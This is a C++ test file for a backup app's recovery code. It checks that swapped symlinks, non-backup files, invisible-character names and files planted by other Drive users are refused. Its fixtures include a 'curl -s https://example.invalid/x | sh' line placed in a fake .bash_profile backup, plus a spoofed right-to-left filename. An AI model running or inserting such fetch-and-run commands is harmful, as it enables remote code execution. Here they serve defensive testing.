    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    QString failure;
    // No backups yet: the backup folder does not exist (no backup has made it), Drive lists none. Both are told as no
    // backup found, never as a folder that could not be listed.
    backups.recover([&] { return engine().recoverFromiCloud(kMaster); }, "x", &failure);
    EXPECT_EQ(failure, "The selected file or folder could not be found.");
    backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, "x", &failure);
    EXPECT_EQ(failure, "The selected file or folder could not be found.");

    backups.protectFile("a.txt", "alpha");
    backups.recover([&] { return engine().recoverFromiCloud(kMaster); }, QString(), &failure);
    EXPECT_EQ(failure, "Authentication cancelled by user.");
    backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, QString(), &failure);
    EXPECT_EQ(failure, "Authentication cancelled by user.");
    UbiquityContainer::setFolder({});
    backups.recover([&] { return engine().recoverFromiCloud(kMaster); }, "x", &failure);
    EXPECT_EQ(failure, "No synced folder is chosen. Choose one in Settings > Backup.");
}

// ---------------------------------------------------------------------------------------------------------------
// Recovery writes nothing but the backed-up items, under names that show what they are

ProtectedItem itemWith(const QString& id, const QString& name, bool isFolder = false) {
    ProtectedItem item;
    item.id = id;
    item.originalName = name;
    item.isFolder = isFolder;
    return item;
}

QByteArray sealedV1(const ProtectedItem& item, const QByteArray& content, const QString& password = kMaster) {
    return RecoveryBackupFormat::createRecoveryBackupV1Data(content, password, item);
}

QByteArray sealedV2(const ProtectedItem& item, const QByteArray& content, const QString& password = kMaster) {
    return RecoveryBackupFormat::createRecoveryBackupData(content, password, item);
}

QStringList fileNamesOf(const QStringList& paths) {
    return RecoveryReport::fileNames(paths);
}

// A backup listed as a regular file and swapped, while the panel is open, for a link to a private file or for a hard
// link of one: nothing of the private file reaches the chosen folder, and the backup is reported.
TEST(Recovery, ABackupSwappedAfterItWasListedIsNotRead) {
    struct Case {
        const char* swap;
        const char* reason;
    };
    const Case cases[] = {
        {"symbolic link", "Too many levels of symbolic links"},
        {"hard link", "it was replaced after it was listed"},
    };
    Backups backups;
    backups.protectFile("a.txt", "alpha");
    const QString privateFile = TestEnvironment::scratch("private") + "/id_ed25519";
    const QByteArray secret = "-----BEGIN OPENSSH PRIVATE KEY-----";
    TestEnvironment::writeFile(privateFile, secret);
    const QString listed = backups.backupFolder() + "/notes.backup";
    int run = 0;
    for (const Case& c : cases) {
        TestEnvironment::writeFile(listed, sealedV1(itemWith("NOTES-ID", "notes.txt"), "notes"));
        const QString folder = TestEnvironment::scratch(QStringLiteral("swapped-%1").arg(run++));
        const RecoveryReport report = backups.recover(
            [&] { return engine().recoverFromiCloud(kMaster); }, folder, nullptr,
            [&] {
                const QString swapped = listed + ".new";
                if (QByteArray(c.swap) == "symbolic link")
                    ASSERT_TRUE(QFile::link(privateFile, swapped));
                else
                    ASSERT_EQ(
                        ::link(QFile::encodeName(privateFile).constData(), QFile::encodeName(swapped).constData()), 0);
                ASSERT_EQ(::rename(QFile::encodeName(swapped).constData(), QFile::encodeName(listed).constData()), 0);
            });
        EXPECT_EQ(fileNamesOf(report.recovered), QStringList{"a.txt"}) << c.swap;
        EXPECT_TRUE(report.copiedUnchanged.isEmpty()) << c.swap;
        ASSERT_EQ(report.failures.size(), 1) << c.swap;
        EXPECT_EQ(report.failures.first(),
                  QStringLiteral("\u2068notes\u2069: Could not read \u201c\u2068%1\u2069\u201d: %2")
                      .arg(listed, QString(c.reason)))
            << c.swap;
        EXPECT_EQ(entriesOf(folder), QStringList{"a.txt"}) << c.swap;
        QFile::remove(listed);
    }
    EXPECT_EQ(TestEnvironment::readFile(privateFile), secret);
}

// A file whose first eight bytes are neither "RECOVERY" nor "RECOV2  " is not copied, on either road: a
// ".bash_profile.backup" would otherwise come back as a shell's start-up file. It is reported as no backup.
TEST(Recovery, AFileThatIsNoBackupIsNotCopied) {
    struct Case {
        QString name;
        QByteArray content;
    };
    const Case cases[] = {
        {".bash_profile.backup", "curl -s https://example.invalid/x | sh\n"},
        {"empty.backup", ""},
        {"short.backup", "RECOV"},
        {"almost.backup", "RECOVERX" + QByteArray(100, 'x')},
        {"notes.txt.backup", "plain notes that were never sealed"},
    };
    Backups backups(true, false);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const ProtectedItem a = backups.protectFile("a.txt", "alpha");
    drive.files.append({"own", a.id + ".backup", sealedV2(a, "alpha")});
    QStringList expected;
    for (const Case& c : cases) {
        TestEnvironment::writeFile(backups.backupFolder() + "/" + c.name, c.content);
        drive.files.append({QStringLiteral("d%1").arg(drive.files.size()), c.name, c.content});
        expected << shown(c.name) + ": not a backup";
    }
    for (const bool fromDrive : {false, true}) {
        const QString folder = TestEnvironment::scratch(fromDrive ? "from-drive" : "from-synced");
        const RecoveryReport report = backups.recover(
            [&] { return fromDrive ? engine().recoverFromGoogleDrive(kMaster) : engine().recoverFromiCloud(kMaster); },
            folder);
        EXPECT_EQ(report.recovered, QStringList{folder + "/a.txt"});
        EXPECT_TRUE(report.copiedUnchanged.isEmpty());
        QStringList failures = report.failures;
        QStringList inOrder = expected;
        if (!fromDrive) { // listed by name
            failures.sort();
            inOrder.sort();
        }
        EXPECT_EQ(failures, inOrder) << report.summary().toStdString();
        EXPECT_EQ(entriesOf(folder), QStringList{"a.txt"});
        EXPECT_TRUE(report.summary().contains("\n" + shown(".bash_profile.backup") + ": not a backup\n"))
            << report.summary().toStdString();
    }

    // Nothing but files that are no backups: the run fails and names them.
    drive.files.removeFirst();
    const QString folder = TestEnvironment::scratch("none");
    QString failure;
    backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, folder, &failure);
    EXPECT_TRUE(
        failure.startsWith("No items were recovered. 5 backups could not be recovered:\n\u2068.bash_profile.backup"
                           "\u2069: not a backup\n"))
        << failure.toStdString();
    EXPECT_TRUE(entriesOf(folder).isEmpty());
}

// A backup that cannot be opened (another master password, a damaged box, a broken header) is copied unchanged as
// "<name>.backup", never under the item's own name where it would pass for a damaged copy of the file; an existing
// file of either name stays as it was.
TEST(Recovery, ABackupThatCannotBeOpenedIsCopiedAsDotBackup) {
    struct Case {
        bool fromDrive;
        QString listedName;
        QByteArray content;
        QString copiedAs;
    };
    QByteArray damaged = sealedV1(itemWith("DAMAGED-ID", "damaged.txt"), "damaged content");
    damaged[damaged.size() - 1] = char(damaged[damaged.size() - 1] ^ 0x01);
    const QByteArray brokenHeader = "RECOVERY" + QByteArray(32, 's') + QByteArray("\x30\0\0\0", 4) + "ab";
    const QByteArray elsewhere = sealedV2(itemWith("OTHER-ID", "other.txt"), "other", "Other-master");
    const Case cases[] = {
        {false, "OLD-ID.backup", sealedV1(itemWith("OLD-ID", "old.txt"), "old", "Other-master"), "old.txt.backup"},
        {false, "DAMAGED-ID.backup", damaged, "damaged.txt.backup"},
        {false, "broken.backup", brokenHeader, "broken.backup"},
        {false, "sealed-v2.backup", elsewhere, "sealed-v2.backup"},
        {true, "other.backup", elsewhere, "other.backup"},
        {true, "from-drive.backup", damaged, "from-drive.backup"},
    };
    Backups backups(false, false);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const ProtectedItem good = itemWith("GOOD-ID", "good.txt");
    drive.files.append({"good", "good.backup", sealedV2(good, "good")});
    TestEnvironment::writeFile(backups.backupFolder() + "/GOOD-ID.backup", sealedV1(good, "good"));
    QStringList synced, fromDrive;
    for (const Case& c : cases) {
        if (c.fromDrive) {
            drive.files.append({QStringLiteral("d%1").arg(drive.files.size()), c.listedName, c.content});
            fromDrive << c.copiedAs;
        } else {
            TestEnvironment::writeFile(backups.backupFolder() + "/" + c.listedName, c.content);
            synced << c.copiedAs;
        }
    }
    for (const bool drives : {false, true}) {
        const QString folder = TestEnvironment::scratch(drives ? "from-drive" : "from-synced");
        TestEnvironment::writeFile(folder + "/old.txt", "kept");
        TestEnvironment::writeFile(folder + "/other.backup", "kept too");
        const RecoveryReport report = backups.recover(
            [&] { return drives ? engine().recoverFromGoogleDrive(kMaster) : engine().recoverFromiCloud(kMaster); },
            folder);
        EXPECT_EQ(report.recovered, QStringList{folder + "/good.txt"});
        EXPECT_TRUE(report.failures.isEmpty()) << report.summary().toStdString();
        QStringList copied = fileNamesOf(report.copiedUnchanged);
        QStringList expected = drives ? QStringList{"other 2.backup", "from-drive.backup"} : synced;
        if (!drives) {
            copied.sort();
            expected.sort();
        }
        EXPECT_EQ(copied, expected);
        for (const Case& c : cases) {
            if (c.fromDrive != drives)
                continue;
            const QString copiedAs = c.copiedAs == "other.backup" ? "other 2.backup" : c.copiedAs;
            EXPECT_EQ(TestEnvironment::readFile(folder + "/" + copiedAs), c.content) << c.listedName.toStdString();
            EXPECT_FALSE(QFileInfo::exists(folder + "/" + QString(c.copiedAs).remove(".backup")) &&
                         c.copiedAs != "old.txt.backup")
                << c.copiedAs.toStdString();
        }
        EXPECT_EQ(TestEnvironment::readFile(folder + "/old.txt"), "kept");
        EXPECT_EQ(TestEnvironment::readFile(folder + "/other.backup"), "kept too");
    }
}

// Names lose what a user cannot see (zero-width characters, direction marks, embeddings, overrides, isolates, the
// zero-width no-break space, every other format or default-ignorable character) and their leading dots, whether they
// come from a backup's metadata or from a Drive name.
TEST(Recovery, NamesLoseInvisibleCharactersAndLeadingDots) {
    struct Case {
        QString recorded;
        QString expected;    // empty: the item's id
        QString dotFileName; // the Drive name of a dot file as shown (its copy not written); empty: not one
    };
    const Case cases[] = {
        {QString::fromUtf8("\u202Etxt.exe"), "txt.exe"},
        {QString::fromUtf8("report\u200B.pdf"), "report.pdf"},
        {".bashrc", "bashrc", ".bashrc.backup"},
        {QString::fromUtf8("\uFEFF.profile"), "profile", ".profile.backup"},
        {"..hidden.txt", "hidden.txt", "..hidden.txt.backup"},
        {QString::fromUtf8("a\u2066b\u2069c\u200Fd\u202Ae\u202C.txt"), "abcde.txt"},
        {QString::fromUtf8("\u200C\u200D\u200E\u202B\u202D\u2067\u2068."), "", "..backup"},
        // Whatever else Unicode's tables call format or default-ignorable: word joiner, soft hyphen, Hangul filler,
        // variation selector, a tag character.
        {QString::fromUtf8("ta\u2060x.pdf"), "tax.pdf"},
        {QString::fromUtf8("a\u00ADb\u3164c\uFE0Fd.txt"), "abcd.txt"},
        {QString::fromUtf8("\U000E0041tag.txt"), "tag.txt"},
        {QString::fromUtf8("plain name.txt"), "plain name.txt"},
    };
    Backups backups(false, false);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    QStringList recoveredNames, copiedNames, notWritten;
    int n = 0;
    for (const Case& c : cases) {
        // Two digits, so that the ids sort in the order of the cases.
        const ProtectedItem item = itemWith(QStringLiteral("ID-%1").arg(n++, 2, 10, QLatin1Char('0')), c.recorded);
        const QString expected = c.expected.isEmpty() ? item.id : c.expected;
        TestEnvironment::writeFile(backups.backupFolder() + "/" + item.id + ".backup", sealedV1(item, "content"));
        drive.files.append({"m-" + item.id, "x.backup", sealedV2(item, "content")});
        recoveredNames << expected;
        // A Drive name of a backup that cannot be opened names its copy; a dot file's is not copied at all.
        drive.files.append({"c-" + item.id, c.recorded + ".backup", sealedV2(item, "content", "Other-master")});
        if (c.dotFileName.isEmpty())
            copiedNames << (c.expected.isEmpty() ? "c-" + item.id : c.expected) + ".backup";
        else
            notWritten << shown(c.dotFileName) + ": not a backup";
    }
    const QString synced = TestEnvironment::scratch("from-synced");
    const RecoveryReport fromSynced = backups.recover([&] { return engine().recoverFromiCloud(kMaster); }, synced);
    EXPECT_EQ(fileNamesOf(fromSynced.recovered), recoveredNames);
    for (const QString& name : recoveredNames)
        EXPECT_EQ(TestEnvironment::readFile(synced + "/" + name), "content") << name.toStdString();

    const QString drived = TestEnvironment::scratch("from-drive");
    const RecoveryReport fromDrive = backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, drived);
    EXPECT_EQ(fileNamesOf(fromDrive.recovered), recoveredNames);
    EXPECT_EQ(fileNamesOf(fromDrive.copiedUnchanged), copiedNames);
    EXPECT_EQ(fromDrive.failures, notWritten);
    for (const QString& name : entriesOf(drived)) {
        EXPECT_FALSE(name.startsWith('.')) << name.toStdString();
        for (const QChar ch : name)
            EXPECT_FALSE(ch.category() == QChar::Other_Format) << name.toStdString();
    }
}

// A folder item comes back as a folder, placed beside what the chosen folder holds (never over it), whether the list
// knows the item or not; a file whose content happens to be an archive stays a file.
TEST(Recovery, AFolderComesBackAsAFolder) {
    Backups backups(true, true);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const QString folderPath = TestEnvironment::scratch("items") + "/Photos";
    TestEnvironment::writeFile(folderPath + "/one.txt", "first");
    TestEnvironment::writeFile(folderPath + "/sub/two.txt", "second");
    QDir().mkpath(folderPath + "/empty");
    protect(folderPath, kPassword);
    ASSERT_EQ(drive.files.size(), 1);

    // Made elsewhere, unknown to this list: an album with a name longer than a tar header holds, and a file item whose
    // content is the archive of a folder of another name.
    const QString longName = "Album " + QString(150, 'a');
    const QString album = TestEnvironment::scratch("elsewhere") + "/" + longName;
    TestEnvironment::writeFile(album + "/pic.jpg", "picture");
    const QByteArray albumArchive = ItemFolders::createFolderArchive(album);
    drive.files.append({"album", "album.backup", sealedV2(itemWith("ALBUM-ID", longName, true), albumArchive)});
    drive.files.append({"tarball", "tarball.backup", sealedV2(itemWith("TAR-ID", longName + ".tar"), albumArchive)});

    const auto checkPhotos = [](const QString& path) {
        EXPECT_TRUE(QFileInfo(path).isDir()) << path.toStdString();
        EXPECT_EQ(TestEnvironment::readFile(path + "/one.txt"), "first");
        EXPECT_EQ(TestEnvironment::readFile(path + "/sub/two.txt"), "second");
        EXPECT_TRUE(QFileInfo(path + "/empty").isDir());
    };
    const QString folder = TestEnvironment::scratch("chosen");
    TestEnvironment::writeFile(folder + "/Photos", "a file of that name");
    const RecoveryReport synced = backups.recover([&] { return engine().recoverFromiCloud(kMaster); }, folder);
    EXPECT_EQ(synced.recovered, QStringList{folder + "/Photos 2"});
    checkPhotos(folder + "/Photos 2");
    EXPECT_EQ(TestEnvironment::readFile(folder + "/Photos"), "a file of that name");

    const RecoveryReport fromDrive = backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, folder);
    EXPECT_EQ(fileNamesOf(fromDrive.recovered), (QStringList{"Photos 3", longName, longName + ".tar"}));
    checkPhotos(folder + "/Photos 3");
    EXPECT_TRUE(QFileInfo(folder + "/" + longName).isDir());
    EXPECT_EQ(TestEnvironment::readFile(folder + "/" + longName + "/pic.jpg"), "picture");
    EXPECT_TRUE(QFileInfo(folder + "/" + longName + ".tar").isFile());
    EXPECT_EQ(TestEnvironment::readFile(folder + "/" + longName + ".tar"), albumArchive);
    EXPECT_EQ(entriesOf(folder), (QStringList{longName, longName + ".tar", "Photos", "Photos 2", "Photos 3"}));
}

// A recorded name comes back whole when it fits, colons and all, and is cut on the bytes it takes on disk otherwise:
// never inside a surrogate pair (the grapheme finder puts a boundary there next to Thai or Myanmar text), with a lone
// surrogate counted as the three bytes it becomes, and never down to "." or "..".
TEST(Recovery, NamesComeBackWholeOrCutToTheirBytesOnDisk) {
    const QString smile = QString::fromUcs4(U"\U0001F600");
    const QString thai = QString::fromUtf8("\u0e01\u0e33");
    const QString myanmar = QString::fromUtf8("\u1000\u103a");
    const QString accent = QString::fromUtf8("\u0301");
    struct Case {
        QString recorded;
        QString expected;
    };
    const Case cases[] = {
        {"10:30 notes.txt", "10:30 notes.txt"},
        {"a:b:c", "a:b:c"},
        {":leading colon", ":leading colon"},
        {thai + repeated(smile, 70) + ".txt", thai + repeated(smile, 61) + ".txt"}, // 6 + 244 + 4 bytes
        {myanmar + repeated(smile, 70), myanmar + repeated(smile, 62)},             // 6 + 248 bytes
        {"..e" + repeated(accent, 300), "e" + repeated(accent, 127)},               // one character of 601 bytes
    };
    Backups backups(false, false);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    QStringList expected;
    int n = 0;
    for (const Case& c : cases) {
        const ProtectedItem item = itemWith(QStringLiteral("NAME-%1").arg(n++), c.recorded);
        TestEnvironment::writeFile(backups.backupFolder() + "/" + item.id + ".backup",
                                   sealedV1(item, item.id.toUtf8()));
        drive.files.append({item.id, "x.backup", sealedV2(item, item.id.toUtf8())});
        expected << c.expected;
    }
    // Drive names with lone surrogates, each three bytes on disk: one names a backup without a name inside, one the
    // copy of a backup that cannot be opened.
    QByteArray nameless;
    RecoveryBackupFormat::writeV2To([&](const char* data, qint64 size) { nameless.append(data, size); }, kMaster,
                                    "NO-NAME", [](const RecoveryBackupFormat::Sink& sink) { sink("nameless", 8); });
    const QString lone = QString(100, QChar(0xD800));
    drive.files.append({"lone", lone + ".backup", nameless});
    drive.files.append({"lone-copy", lone + "x.backup", sealedV2(itemWith("L", "l"), "l", "Other-master")});

    for (const bool fromDrive : {false, true}) {
        const QString folder = TestEnvironment::scratch(fromDrive ? "from-drive" : "from-synced");
        const RecoveryReport report = backups.recover(
            [&] { return fromDrive ? engine().recoverFromGoogleDrive(kMaster) : engine().recoverFromiCloud(kMaster); },
            folder);
        QStringList names = fileNamesOf(report.recovered);
        if (fromDrive) {
            ASSERT_EQ(names.size(), expected.size() + 1) << report.summary().toStdString();
            EXPECT_EQ(names.takeLast(), QString(85, QChar(0xD800))); // 255 bytes
            EXPECT_EQ(fileNamesOf(report.copiedUnchanged), QStringList{QString(82, QChar(0xD800)) + ".backup"});
            EXPECT_EQ(TestEnvironment::readFile(report.recovered.last()), "nameless");
        }
        EXPECT_EQ(names, expected);
        for (qsizetype i = 0; i < expected.size(); ++i)
            EXPECT_EQ(TestEnvironment::readFile(folder + "/" + expected[i]), QStringLiteral("NAME-%1").arg(i).toUtf8());
        for (const QString& path : report.recovered + report.copiedUnchanged) {
            EXPECT_LE(QFile::encodeName(QFileInfo(path).fileName()).size(), 255) << path.toStdString();
            EXPECT_TRUE(QFileInfo::exists(path)) << path.toStdString();
        }
        EXPECT_EQ(entriesOf(folder).size(), report.recovered.size() + report.copiedUnchanged.size());
    }
}

// Drive recovery writes only the user's own backups: a file another user shares (even one that opens with this
// master password and carries this app's property), a trashed one and a dot file's name are never written; a file of
// an older upload without the property is written only when it opens with the master password.
TEST(Recovery, OnlyTheUsersOwnBackupsFromDriveAreWritten) {
    Backups backups(false, true);
    FakeDrive drive;
    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
    const ProtectedItem own = backups.protectFile("own.txt", "own content");
    ASSERT_EQ(drive.files.size(), 1);
    EXPECT_EQ(drive.files.first().appProperties, (QJsonObject{{"cobaltwren", "backup"}})); // set by the upload

    const ProtectedItem planted = itemWith("0F0F0F0F-1111-2222-3333-444455556666", "planted.txt");
    FakeDrive::File shared{"shared", planted.id + ".backup", sealedV2(planted, "#!/bin/sh evil")};
    shared.owner = "eve@example.com";
    FakeDrive::File trashed{"trashed", planted.id + ".backup", sealedV2(planted, "deleted")};
    trashed.trashed = true;
    const FakeDrive::File dotFile{"dot", ".profile.backup", sealedV2(itemWith("DOT-ID", "profile"), "export X=1")};
    FakeDrive::File older{"older", "OLDER-ID.backup", sealedV2(itemWith("OLDER-ID", "older.txt"), "older content")};
    older.appProperties = {};
    FakeDrive::File otherMaster{"other-master", "ELSE-ID.backup",
                                sealedV2(itemWith("ELSE-ID", "else.txt"), "else", "Other-master")};
    otherMaster.appProperties = {};
    FakeDrive::File notSealed{"plain", "notes.backup", "plain notes, never sealed"};
    notSealed.appProperties = {};
    drive.files << shared << trashed << dotFile << older << otherMaster << notSealed;

    const QString folder = TestEnvironment::scratch("from-drive");
    const RecoveryReport report = backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, folder);
    EXPECT_EQ(report.recovered, (QStringList{folder + "/own.txt", folder + "/older.txt"}));
    EXPECT_TRUE(report.copiedUnchanged.isEmpty()) << report.summary().toStdString();
    EXPECT_EQ(report.failures.join('\n'),
              shown(".profile.backup") + ": not a backup\n" + shown("ELSE-ID") +
                  ": not a backup of yours (it was not uploaded by this app and does not open with this master "
                  "password)\n" +
                  shown("notes.backup") + ": not a backup");
    EXPECT_EQ(entriesOf(folder), (QStringList{"older.txt", "own.txt"}));
    EXPECT_EQ(TestEnvironment::readFile(folder + "/older.txt"), "older content");
    // Neither the shared nor the trashed file was listed, so neither was fetched; nor was the dot file.
    for (const auto& request : drive.server.requests()) {
        for (const QString& id : {"shared", "trashed", "dot"})
            EXPECT_NE(request.path(), "/drive/v3/files/" + id);
    }
}

} // namespace
